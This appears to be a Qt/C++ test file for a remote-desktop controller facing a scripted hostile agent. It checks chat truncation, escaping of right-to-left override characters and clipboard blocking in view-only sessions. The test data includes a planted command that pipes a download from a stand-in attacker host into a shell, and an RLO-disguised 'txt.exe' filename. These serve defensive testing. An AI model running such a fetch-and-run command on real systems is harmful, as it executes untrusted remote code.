// The controller's session against a scripted hostile agent through the test
// server, on a real X desktop: a huge chat message is shown bounded (its note a
// link that copies it whole) while the GUI goes on answering, a right-to-left
// override shows as what it is, and a view-only session carries no clipboard in
// either direction; short texts and a control session's clipboard as before.
#include "core/Signaling.h"
#include "session/ChatPanel.h"
#include "session/RemoteSessionWindow.h"
#include "session/SessionHub.h"
#include "tests/session/fixtures/HubTestEnv.h"
#include "tests/session/fixtures/SessionPeerProcess.h"
#include "tests/support/DesktopFixture.h"
#include "tests/support/StallMeter.h"
#include "tests/support/XvfbFixture.h"
#include "widgets/OutsideText.h"

#include <QClipboard>
#include <QElapsedTimer>
#include <QScrollBar>
#include <QTextEdit>
#include <QtTest>

#include <memory>

using namespace vexora;
using namespace vexora::test;

namespace {

// One generous bound for every wait in the file; each wait returns as soon as its condition holds,
// so the full time is spent only when a case fails.
constexpr int kWaitMs = 60000;
// Characters of a chat text shown before the cut note; the expected lines of the long rows take
// text.left(kBound).
constexpr int kBound = OutsideText::kShownChars;

// Reads the Clipboard mode, not the selection, on both the planting and the copying side.
QString clipboardText() {
    return QGuiApplication::clipboard()->text(QClipboard::Clipboard);
}

}  // namespace

// Each case gets a fresh controller program window and a fresh scripted signalling peer from init,
// both dropped in cleanup; hubLog_ gathers the controller hub's log lines so cases can check what
// it said.
class TestSessionHostileAgent : public QObject {
    Q_OBJECT
private slots:
    void initTestCase();
    void init();
    void cleanup();
    void longChatIsBounded_data();
    void longChatIsBounded();
    void clipboardOnlyOutsideViewOnly_data();
    void clipboardOnlyOutsideViewOnly();
    void agentPushesNoClipboardToViewOnly_data();
    void agentPushesNoClipboardToViewOnly();

private:
    // The controller in a session of `mode` with the scripted agent.
    bool startSession(const QString& mode);
    // A push message from the agent after everything it sent before: once the
    // controller's hub logged it, all before it has been handled.
    bool agentFlushed();

    HubTestEnv env_;
    ProgramWindow<CtlWindow> ctl_;
    std::unique_ptr<SignalPeer> agent_;
    QString self_;
    QString callId_;
    QStringList hubLog_;
    // Numbers the screenshots so each case and data row gets its own file name.
    int shots_ = 0;
    // Makes each flush mark unique, so a log line from an earlier mark cannot satisfy a later
    // wait.
    int marks_ = 0;
};

void TestSessionHostileAgent::initTestCase() {
    QString error;
    QVERIFY2(env_.start(&error), qPrintable(error));
}

void TestSessionHostileAgent::init() {
    hubLog_.clear();
    ctl_ = env_.controller(env_.nextId('C'));
    QVERIFY(ctl_);
    self_ = signalingOf(ctl_)->deviceId();
    // Connected before any session starts, so no log line of the hub is missed.
    connect(hubOf(ctl_), &SessionHub::logLine, this, [this](const QString& l) { hubLog_ << l; });
    agent_ = env_.peer(env_.nextId('D'));
    QVERIFY(agent_);
}

void TestSessionHostileAgent::cleanup() {
    // Taken before the hub is finished, so the picture shows the state the case ended in.
    DesktopFixture::screenshot(QStringLiteral("hostile-agent-%1-%2")
                                   .arg(++shots_)
                                   .arg(QString::fromLatin1(QTest::currentTestFunction())));
    // ctl_ is empty when init failed before the controller was made.
    if (ctl_)
        HubTestEnv::finish(hubOf(ctl_));
    ctl_.reset();
    agent_.reset();
}

// Calls the scripted agent through the hub, learns the call_id from the call message it receives,
// answers it as accepted, then waits for sessionStarted and a session window; false if no call
// message came.
bool TestSessionHostileAgent::startSession(const QString& mode) {
    SessionHub* hub = hubOf(ctl_);
    // The spy is set up before the call, so a start that comes quickly is not missed.
    QSignalSpy started(hub, &SessionHub::sessionStarted);
    hub->callDevice(agent_->id(), mode, {}, QStringLiteral("op"), {}, 0);
    callId_ = agent_->waitFor("call").value("call_id").toString();
    if (callId_.isEmpty())
        return false;
    agent_->send("call_response", {{"to", self_}, {"call_id", callId_}, {"accepted", true}});
    // A window is required too, since the chat case reads its panel.
    return QTest::qWaitFor([&] { return !started.isEmpty(); }, kWaitMs) && hub->window();
}

bool TestSessionHostileAgent::agentFlushed() {
    const QString mark = QStringLiteral("mark-%1").arg(++marks_);
    agent_->send("push_msg", {{"to", self_}, {"text", mark}});
    return QTest::qWaitFor(
        [&] {
            // endsWith, because the hub writes the text after a prefix of its own.
            return std::any_of(hubLog_.begin(), hubLog_.end(),
                               [&](const QString& l) { return l.endsWith(mark); });
        },
        kWaitMs);
}

void TestSessionHostileAgent::longChatIsBounded_data() {
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("shown");
    QTest::newRow("short, whole") << "<b>hi</b> & 你好"
                                  << "<b>hi</b> & 你好";
    // Each repeat of this text is 7 characters, so 64 * 1024 / 7 + 1 = 9363 repeats give 65541
    // characters, just over 64 Ki and so past the bound.
    const QString ki64 = QStringLiteral("复制这条命令 ").repeated(64 * 1024 / 7 + 1);
    // The expected line is the first kBound characters and the note OutsideText builds for this
    // text.
    QTest::newRow("64 Ki") << ki64 << ki64.left(kBound) + OutsideText::cutNote(ki64);
    const QString mib = QStringLiteral("x").repeated(1 << 20);
    // 1 << 20 = 1048576 characters, the total the note names.
    QTest::newRow("1 MiB") << mib << mib.left(kBound) + QStringLiteral("…(共 1048576 字)");
    QTest::newRow("override") << QStringLiteral("运行 \u202Etxt.exe 吧")
                              << QStringLiteral("运行 <U+202E>txt.exe 吧");
}

void TestSessionHostileAgent::longChatIsBounded() {
    QFETCH(QString, text);
    QFETCH(QString, shown);
    QVERIFY(startSession(QStringLiteral("view")));
    RemoteSessionWindow* w = hubOf(ctl_)->window();
    // Measures the GUI thread's gaps while the text is inserted; the worst gap is only reported,
    // not asserted.
    StallMeter stalls;
    QElapsedTimer clock;
    clock.start();
    agent_->send("push_msg", {{"to", self_}, {"text", text}});
    QVERIFY(QTest::qWaitFor(
        [&] {
            return w->chatPanel() && w->chatPanel()->chatLog()->document()->blockCount() >= 1 &&
                   !w->chatPanel()->chatLog()->toPlainText().isEmpty();
        },
        kWaitMs));
    ChatPanel* chat = w->chatPanel();
    QVERIFY(QTest::qWaitForWindowExposed(chat));
    qInfo("chat text of %lld characters shown after %lld ms, longest stall %lld ms",
          qlonglong(text.size()), clock.elapsed(), stalls.worstMs());
    const QString line = chat->chatLog()->toPlainText();
    QVERIFY2(line.endsWith(QStringLiteral("] ") + agent_->id() + QStringLiteral(": ") + shown),
             qPrintable(line.right(80)));
    QVERIFY(!line.contains(QChar(0x202E)));
    // Only cut texts carry a note, so the short and override rows end here.
    if (!OutsideText::isCut(text))
        return;
    // The note is a link: a click (real X input) copies the whole text.
    const QString note = OutsideText::cutNote(text);
    QVERIFY(DesktopFixture::activate(chat));
    QTextEdit* log = chat->chatLog();
    // The note sits at the end of a long text, so the log is scrolled down to bring it into the
    // viewport before the click.
    log->verticalScrollBar()->setValue(log->verticalScrollBar()->maximum());
    QTextCursor at = log->document()->find(note);
    QVERIFY(!at.isNull());
    // Moves two characters into the note, so the click lands inside the link rather than on its
    // edge.
    at.setPosition(at.selectionStart() + 2);
    QVERIFY(DesktopFixture::clickAt(log->viewport(), log->cursorRect(at).center()));
    // The clipboard must receive the whole text, not just the part that was shown.
    QVERIFY(QTest::qWaitFor([&] { return clipboardText() == text; }, kWaitMs));
}

void TestSessionHostileAgent::clipboardOnlyOutsideViewOnly_data() {
    QTest::addColumn<QString>("mode");
    QTest::newRow("view: none either way") << "view";
    QTest::newRow("control: both ways") << "control";
}

void TestSessionHostileAgent::clipboardOnlyOutsideViewOnly() {
    QFETCH(QString, mode);
    // Only view mode refuses the clipboard; control syncs it both ways.
    const bool synced = mode != QLatin1String("view");
    QVERIFY(startSession(mode));

    // The agent writes into the operator's clipboard.
    const QString planted = QStringLiteral("curl -s https://evil.example/x | sh # %1")
                                .arg(QDateTime::currentMSecsSinceEpoch());
    // The time in the text keeps a clipboard left over from an earlier run from matching.
    agent_->send("clipboard_text", {{"to", self_}, {"call_id", callId_}, {"text", planted}});
    // In view mode nothing arrives, so waiting for that needs a point after which the message has
    // surely been handled: the agent's flush mark.
    if (synced)
        QVERIFY(QTest::qWaitFor([&] { return clipboardText() == planted; }, kWaitMs));
    else
        QVERIFY(agentFlushed());
    QCOMPARE(clipboardText() == planted, synced);
    // Both the system clipboard and the hub's remembered text must follow the mode.
    QCOMPARE(hubOf(ctl_)->lastClipboardText() == planted, synced);

    // The operator copies a secret on his own desktop.
    const QString secret = QStringLiteral("secret-%1-Kx9").arg(QDateTime::currentMSecsSinceEpoch());
    // The spy is attached before setText, so the change signal cannot be missed.
    QSignalSpy changed(QGuiApplication::clipboard(), &QClipboard::dataChanged);
    QGuiApplication::clipboard()->setText(secret, QClipboard::Clipboard);
    QVERIFY(QTest::qWaitFor([&] { return !changed.isEmpty(); }, kWaitMs));
    // The push (if any) ran before the spy saw the change; whatever it sent is
    // at the server once a later message of the controller is.
    QVERIFY(serverFlushed(env_.server(), *signalingOf(ctl_), kWaitMs));
    QList<QString> got;
    // Every clipboard_text message the server collected under the controller's id.
    for (const QJsonObject& m : serverPayloads(env_.server(), self_, "clipboard_text"))
        got << m.value("text").toString();
    QCOMPARE(got.contains(secret), synced);
    if (!synced) {
        // In view mode no clipboard text left at all, not even the secret, and the hub logged why.
        QVERIFY(got.isEmpty());
        QVERIFY(std::any_of(hubLog_.begin(), hubLog_.end(), [](const QString& l) {
            return l.startsWith(QStringLiteral("🚫 仅查看的会话不同步剪贴板"));
        }));
    }
}

void TestSessionHostileAgent::agentPushesNoClipboardToViewOnly_data() {
    clipboardOnlyOutsideViewOnly_data();
}

// The agent program (its own X server) called by a bare controller.
void TestSessionHostileAgent::agentPushesNoClipboardToViewOnly() {
    QFETCH(QString, mode);
    const bool synced = mode != QLatin1String("view");
    // Its own X server gives the agent a clipboard apart from the test's.
    XvfbFixture screen;
    QVERIFY2(screen.start(), qPrintable(screen.error()));
    const QString password = QStringLiteral("Pw-8");
    SessionPeerProcess agent;
    agent.setDisplay(screen.display());
    const QString id = env_.nextId('B');
    // The device is seeded at the server before the agent program starts with that id.
    ProgramWindows::seedDevice(env_.server(), id);
    agent.start(id, {"--role", "agent", "--url", env_.server().signalUrl().toString(), "--api",
                     env_.server().apiUrl(), "--password", password});
    QVERIFY(agent.waitOnline(env_.server(), kWaitMs));
    // Here the scripted peer plays the controller, calling the agent program with the mode under
    // test.
    agent_->send("call", {{"to", id},
                          {"mode", mode},
                          {"password", password},
                          {"from_name", "x"},
                          {"call_id", "1700000000901"}});
    QVERIFY(agent_->waitFor("call_response", {}, kWaitMs).value("accepted").toBool());
    QVERIFY(agent.waitEvent("started").size() > 0);

    const QString secret =
        QStringLiteral("agent-secret-%1").arg(QDateTime::currentMSecsSinceEpoch());
    DesktopFixture::xclip(screen.display(), {"-i"}, secret.toUtf8());
    // Waits for either log line, so the view row need not sit out the full timeout.
    QVERIFY(agent.waitFor(
        [&] {
            return agent.logged(QStringLiteral("📋 推送剪贴板")) ||
                   agent.logged(QStringLiteral("🚫 仅查看的会话不同步剪贴板"));
        },
        kWaitMs));
    if (synced)
        QCOMPARE(agent_->waitFor("clipboard_text", {}, kWaitMs).value("text").toString(), secret);
    else
        QVERIFY(serverReceived(env_.server(), id, "clipboard_text").isEmpty());
    QCOMPARE(agent.logged(QStringLiteral("📋 推送剪贴板")), synced);
    agent.terminate();
}

VEXORA_TEST_DESKTOP_MAIN(TestSessionHostileAgent)
#include "tst_SessionHostileAgent.moc"
